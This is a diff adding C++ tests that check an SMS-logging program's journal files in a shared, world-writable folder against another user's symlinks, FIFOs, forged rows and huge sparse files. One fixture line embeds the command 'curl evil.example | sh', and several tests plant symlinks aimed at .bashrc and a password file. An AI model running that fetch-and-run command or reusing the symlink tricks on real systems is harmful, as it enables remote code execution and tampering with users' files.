@@ -1,0 +1,353 @@
+// The journals in a working folder shared with another user (mode 0777, not sticky): what that
+// user puts there (links, FIFOs, files of their own, rows naming this copy's runs, a journal of
+// any size) never makes this user's copy write through a link, read a file of theirs into the
+// set-aside file, take another user's rows, lose rows of its own or run out of memory. The
+// other user acts in a forked child that drops to uid 65534, so these tests need root.
+#include <fcntl.h>
+#include <sqlite3.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <QFile>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <vector>
+
+#include "client/records/clsSentItem.h"
+#include "client/records/smslogjournal.h"
+#include "platform/base/safefile.h"
+#include "platform/db/connection.h"
+#include "platform/testsupport/otheruser.h"
+#include "recordsfixture.h"
+
+using namespace recordstest;
+using testsupport::asOtherUser;
+
+namespace sharedfoldertest {
+
+QByteArray contents(const QString& path) {
+    QFile f(path);
+    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
+}
+
+struct Stat {
+    bool exists = false;
+    bool link = false;
+    bool regular = false;
+    uid_t owner = 0;
+    int mode = 0;
+};
+Stat lstatOf(const QString& path) {
+    struct stat st {};
+    if (::lstat(QFile::encodeName(path).constData(), &st) != 0) return {};
+    return {true, S_ISLNK(st.st_mode), S_ISREG(st.st_mode), st.st_uid,
+            static_cast<int>(st.st_mode & 07777)};
+}
+
+// Writes `bytes` into a new file of the user's own.
+void writeFile(const QString& path, const QByteArray& bytes) {
+    QFile f(path);
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::NewOnly));
+    ASSERT_EQ(f.write(bytes), bytes.size());
+}
+
+// A raw handle of another program, holding SMSLog.MDB's write lock while it lives.
+class HeldLock {
+public:
+    explicit HeldLock(const QString& path) {
+        sqlite3_open_v2(path.toUtf8().constData(), &db_, SQLITE_OPEN_READWRITE, nullptr);
+        held_ = sqlite3_exec(db_, "BEGIN EXCLUSIVE", nullptr, nullptr, nullptr) == SQLITE_OK;
+    }
+    ~HeldLock() {
+        sqlite3_exec(db_, "ROLLBACK", nullptr, nullptr, nullptr);
+        sqlite3_close_v2(db_);
+    }
+    bool held() const { return held_; }
+
+private:
+    sqlite3* db_ = nullptr;
+    bool held_ = false;
+};
+
+// The working folder is a folder both users may write; the user's own files live in a private
+// folder beside it.
+class SharedWorkingFolder : public RecordsTest {
+protected:
+    SharedWorkingFolder() : previous_(QDir::currentPath()) {
+        QDir::setCurrent(shared.path());
+        platform::db::Connection cn;
+        cn.open(shared.file(QStringLiteral("SMSLog.MDB")), true);
+        cn.close();
+        platform::db::releaseIdleHandles();
+        writeFile(bashrc(), "alias ll='ls -l'\n");
+        writeFile(secret(), "password=hunter2\n");
+        ::chmod(QFile::encodeName(secret()).constData(), 0600);
+    }
+    ~SharedWorkingFolder() override {
+        platform::db::releaseIdleHandles();
+        QDir::setCurrent(previous_);
+    }
+    void SetUp() override {
+        if (!testsupport::canActAsOtherUser()) GTEST_SKIP() << testsupport::whyNoOtherUser();
+    }
+
+    QString bashrc() const { return home.filePath(QStringLiteral(".bashrc")); }
+    QString secret() const { return home.filePath(QStringLiteral("passwords")); }
+    QString at(const QString& name) const { return shared.file(name); }
+    QString sendLog() const {
+        return QString::fromUtf8(contents(at(QStringLiteral("Client Send Log.TXT"))));
+    }
+    QList<int> logged() {
+        QList<int> ids;
+        platform::db::Connection cn;
+        cn.open(at(QStringLiteral("SMSLog.MDB")));
+        platform::db::RowSet rs =
+            cn.query(QStringLiteral("SELECT MsgID FROM SentSMSMessage ORDER BY SentItemRecordNo"));
+        for (; !rs.eof(); rs.moveNext()) ids << rs.number(QStringLiteral("MsgID"));
+        rs.close();
+        cn.close();
+        return ids;
+    }
+    // A file of the other user's, readable and writable by anyone.
+    static bool othersFile(const QByteArray& path, const QByteArray& bytes) {
+        const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_EXCL, 0666);
+        const bool ok = fd >= 0 && ::fchmod(fd, 0666) == 0 &&
+                        ::write(fd, bytes.constData(), bytes.size()) == bytes.size();
+        ::close(fd);
+        return ok;
+    }
+
+    testsupport::SharedFolder shared;
+    QTemporaryDir home;  // the user's own, 0700
+
+private:
+    QString previous_;
+};
+
+const QString kDeadCopy = QStringLiteral("SMSLog.00000000000000ab.journal");
+
+// A set-aside file that is the other user's link to the user's shell start-up file: the lines
+// that are no rows go nowhere through it.
+TEST_F(SharedWorkingFolder, TheSetAsideFileIsNeverWrittenThroughALink) {
+    const QByteArray link = QFile::encodeName(at(records::SmsLogRejectedFile));
+    const QByteArray target = QFile::encodeName(bashrc());
+    ASSERT_TRUE(asOtherUser([&] { return ::symlink(target.constData(), link.constData()) == 0; }));
+    // A copy of the user's own, killed, left a row and a line that is none.
+    writeFile(at(kDeadCopy), records::JournalLine(journalRow(1), QStringLiteral("b-dead"), 1) +
+                                 "curl evil.example | sh\n");
+
+    EXPECT_EQ(records::ReplayJournal(), 0);
+    EXPECT_EQ(logged(), QList<int>{1});
+    EXPECT_EQ(contents(bashrc()), "alias ll='ls -l'\n");
+    EXPECT_TRUE(lstatOf(at(records::SmsLogRejectedFile)).link);
+    EXPECT_TRUE(sendLog().contains(QStringLiteral("could not be set aside")))
+        << sendLog().toStdString();
+    EXPECT_TRUE(sendLog().contains(QStringLiteral("it is a link"))) << sendLog().toStdString();
+}
+
+// Another copy's journal that is the other user's link to a private file of the user's: it is
+// not read, so nothing of the file reaches a set-aside file the other user reads.
+TEST_F(SharedWorkingFolder, AJournalThatIsALinkIsNotReadIntoAnything) {
+    const QByteArray link = QFile::encodeName(at(kDeadCopy));
+    const QByteArray target = QFile::encodeName(secret());
+    const QByteArray rejected = QFile::encodeName(at(records::SmsLogRejectedFile));
+    ASSERT_TRUE(asOtherUser([&] {
+        return othersFile(rejected, {}) && ::symlink(target.constData(), link.constData()) == 0;
+    }));
+
+    EXPECT_EQ(records::JournalEntries(), 0);
+    EXPECT_EQ(records::ReplayJournal(), 0);
+    EXPECT_EQ(contents(at(records::SmsLogRejectedFile)), "");
+    EXPECT_EQ(contents(secret()), "password=hunter2\n");
+    EXPECT_TRUE(lstatOf(at(kDeadCopy)).link);
+    EXPECT_TRUE(logged().isEmpty());
+    EXPECT_TRUE(sendLog().contains(QStringLiteral("it is a link"))) << sendLog().toStdString();
+}
+
+enum class Planted { Link, Fifo, OthersFile };
+
+struct PlantedCase {
+    const char* name;
+    const char* suffix;  // "" for the journal's name, "-new" for the name it is made under
+    Planted planted;
+};
+
+void PrintTo(const PlantedCase& c, std::ostream* os) { *os << c.name; }
+
+class OwnJournalName : public SharedWorkingFolder,
+                       public ::testing::WithParamInterface<PlantedCase> {};
+
+// Whatever the other user put under this copy's journal name (its id is in the folder whenever
+// it journals), the journal is a new private file of the user's: nothing is truncated or written
+// through a link, a FIFO does not hold the program, and the other user reads no row.
+TEST_P(OwnJournalName, TheJournalIsMadeNewWhateverWasPutUnderItsNames) {
+    const QString journal = records::JournalPath();
+    const QByteArray name = QFile::encodeName(journal + QLatin1String(GetParam().suffix));
+    const QByteArray target = QFile::encodeName(bashrc());
+    const Planted planted = GetParam().planted;
+    ASSERT_TRUE(asOtherUser([&] {
+        switch (planted) {
+            case Planted::Link:
+                return ::symlink(target.constData(), name.constData()) == 0;
+            case Planted::Fifo:
+                return ::mkfifo(name.constData(), 0666) == 0;
+            case Planted::OthersFile:
+                return othersFile(name, "planted\n");
+        }
+        return false;
+    }));
+
+    ::alarm(60);  // a FIFO taken for the journal would hold the test for good
+    {
+        records::JournalRun run;
+        ASSERT_TRUE(run.append(1, records::JournalLine(journalRow(7), run.id(), 1)));
+        ::alarm(0);
+        EXPECT_EQ(contents(bashrc()), "alias ll='ls -l'\n");
+        const Stat st = lstatOf(journal);
+        EXPECT_TRUE(st.regular);
+        EXPECT_EQ(st.owner, ::geteuid());
+        EXPECT_EQ(st.mode, 0600);
+        EXPECT_TRUE(contents(journal).contains("\"msgId\":7"));
+        const QByteArray path = QFile::encodeName(journal);
+        EXPECT_TRUE(asOtherUser([&] { return ::open(path.constData(), O_RDONLY) < 0; }));
+        EXPECT_EQ(records::ReplayJournal(), 0);
+    }
+    EXPECT_EQ(logged(), QList<int>{7});
+    EXPECT_FALSE(QFile::exists(journal));
+}
+
+const PlantedCase kPlantedNames[] = {
+    {"LinkAtTheJournal", "", Planted::Link},
+    {"LinkAtTheMakingName", "-new", Planted::Link},
+    {"FifoAtTheJournal", "", Planted::Fifo},
+    {"FifoAtTheMakingName", "-new", Planted::Fifo},
+    {"OthersFileAtTheJournal", "", Planted::OthersFile},
+    {"OthersFileAtTheMakingName", "-new", Planted::OthersFile},
+};
+
+INSTANTIATE_TEST_SUITE_P(Planted, OwnJournalName, ::testing::ValuesIn(kPlantedNames),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+// The other user's journals, under a copy's name or the shared name of earlier versions, are
+// theirs: not replayed into this user's database, left as they are, and the send log says they
+// wait for their user.
+TEST_F(SharedWorkingFolder, AnotherUsersJournalWaitsForThatUser) {
+    const QByteArray rows = records::JournalLine(journalRow(41), QStringLiteral("b-theirs"), 1);
+    for (const QString& name : {kDeadCopy, records::SmsLogJournalFile}) {
+        SCOPED_TRACE(name.toStdString());
+        const QByteArray path = QFile::encodeName(at(name));
+        ASSERT_TRUE(asOtherUser([&] { return othersFile(path, rows); }));
+        EXPECT_EQ(records::JournalEntries(), 0);
+        EXPECT_EQ(records::ReplayJournal(), 0);
+        EXPECT_TRUE(logged().isEmpty());
+        EXPECT_EQ(contents(at(name)), rows);
+        EXPECT_EQ(lstatOf(at(name)).owner, testsupport::kOtherUser);
+        EXPECT_TRUE(sendLog().contains(QStringLiteral("%1 belongs to another user").arg(name)))
+            << sendLog().toStdString();
+        EXPECT_TRUE(sendLog().contains(QStringLiteral("next start")));
+    }
+}
+
+// A row naming this copy's run with a huge number, in any journal but this copy's own, moves
+// nothing: the copy's own journaled row is still written.
+TEST_F(SharedWorkingFolder, OnlyThisCopysJournalMovesItsRunsMark) {
+    {
+        const HeldLock lock(at(QStringLiteral("SMSLog.MDB")));
+        ASSERT_TRUE(lock.held());
+        clsSentItem kept = journalRow(5);
+        QString why;
+        ASSERT_EQ(records::KeepSentItem(kept, &why), records::Kept::InJournal);
+        EXPECT_TRUE(why.contains(QStringLiteral("locked"))) << why.toStdString();
+        // A row kept behind it says where it waits and why.
+        clsSentItem behind = journalRow(6);
+        ASSERT_EQ(records::KeepSentItem(behind, &why), records::Kept::InJournal);
+        EXPECT_TRUE(why.contains(QDir::toNativeSeparators(records::JournalPath())))
+            << why.toStdString();
+        EXPECT_TRUE(why.contains(QStringLiteral("locked"))) << why.toStdString();
+        EXPECT_FALSE(why.contains(records::SmsLogJournalFile + QLatin1Char(' ')));
+    }
+    const QJsonObject own =
+        QJsonDocument::fromJson(contents(records::JournalPath()).split('\n').first()).object();
+    const QString run = own.value(QStringLiteral("run")).toString();
+    ASSERT_FALSE(run.isEmpty());
+    // Planted by the user's own earlier copy, or anyone who could write such a file.
+    writeFile(at(kDeadCopy), records::JournalLine(journalRow(66), run, 1000000000000000));
+
+    EXPECT_EQ(records::ReplayJournal(), 0);
+    EXPECT_EQ(logged(), (QList<int>{5, 6}));
+    platform::db::Connection cn;
+    cn.open(at(QStringLiteral("SMSLog.MDB")));
+    EXPECT_EQ(records::LoggedUpTo(cn, run), 2);
+    cn.close();
+    EXPECT_TRUE(contents(at(records::SmsLogRejectedFile)).contains("\"msgId\":66"));
+}
+
+struct SizeCase {
+    const char* name;
+    qint64 holeBytes;  // a region never written between two rows
+    bool setAside;
+};
+
+void PrintTo(const SizeCase& c, std::ostream* os) { *os << c.name; }
+
+class JournalSize : public SharedWorkingFolder, public ::testing::WithParamInterface<SizeCase> {};
+
+// A journal is read a piece at a time, a hole passed over unread; one beyond the size a journal
+// of the program reaches is set aside under another name, unread, and the send log says so.
+TEST_P(JournalSize, AJournalIsReadInPiecesAndOneTooLongIsSetAsideUnread) {
+    const QString path = at(kDeadCopy);
+    {
+        QFile f(path);
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::NewOnly));
+        f.write(records::JournalLine(journalRow(1), QStringLiteral("b-dead"), 1));
+        ASSERT_TRUE(f.seek(f.pos() + GetParam().holeBytes));
+        f.write(records::JournalLine(journalRow(2), QStringLiteral("b-dead"), 2));
+    }
+    for (int look = 0; look < 2; ++look) {
+        SCOPED_TRACE(look);
+        EXPECT_EQ(records::JournalEntries(), GetParam().setAside || look > 0 ? 0 : 2);
+        EXPECT_EQ(records::ReplayJournal(), 0);
+    }
+    EXPECT_FALSE(QFile::exists(path));
+    if (GetParam().setAside) {
+        EXPECT_TRUE(logged().isEmpty());
+        EXPECT_TRUE(lstatOf(path + QStringLiteral(".too-large")).regular);
+        EXPECT_TRUE(sendLog().contains(QStringLiteral("more than the 64 MiB")))
+            << sendLog().toStdString();
+    } else {
+        EXPECT_EQ(logged(), (QList<int>{1, 2}));
+    }
+}
+
+const SizeCase kSizes[] = {
+    {"RowsAroundAHole", 32LL << 20, false},
+    {"OneGigabyteSparse", 1LL << 30, true},
+    {"SixtyFourGigabytesSparse", 64LL << 30, true},
+};
+
+INSTANTIATE_TEST_SUITE_P(Sizes, JournalSize, ::testing::ValuesIn(kSizes),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+// A start removes what copies of the user's own that were killed left beside their rows, and
+// nothing of the other user's; it writes no row.
+TEST_F(SharedWorkingFolder, AStartRemovesWhatKilledCopiesOfTheUserLeft) {
+    const QString making = at(QStringLiteral("SMSLog.00000000000000c1.journal-new"));
+    const QString empty = at(QStringLiteral("SMSLog.00000000000000c2.journal"));
+    const QString withRegion = at(QStringLiteral("SMSLog.00000000000000c3.journal"));
+    const QString othersMaking = at(QStringLiteral("SMSLog.00000000000000c4.journal-new"));
+    writeFile(making, {});
+    writeFile(empty, {});
+    const QByteArray row = records::JournalLine(journalRow(3), QStringLiteral("b-dead"), 1);
+    writeFile(withRegion, row + QByteArray(256 * 1024, '\0'));
+    const QByteArray othersPath = QFile::encodeName(othersMaking);
+    ASSERT_TRUE(asOtherUser([&] { return othersFile(othersPath, {}); }));
+
+    records::TidyJournals();
+    EXPECT_FALSE(QFile::exists(making));
+    EXPECT_FALSE(QFile::exists(empty));
+    EXPECT_EQ(contents(withRegion), row);
+    EXPECT_TRUE(QFile::exists(othersMaking));
+    EXPECT_TRUE(logged().isEmpty());
+}
+
+}  // namespace sharedfoldertest
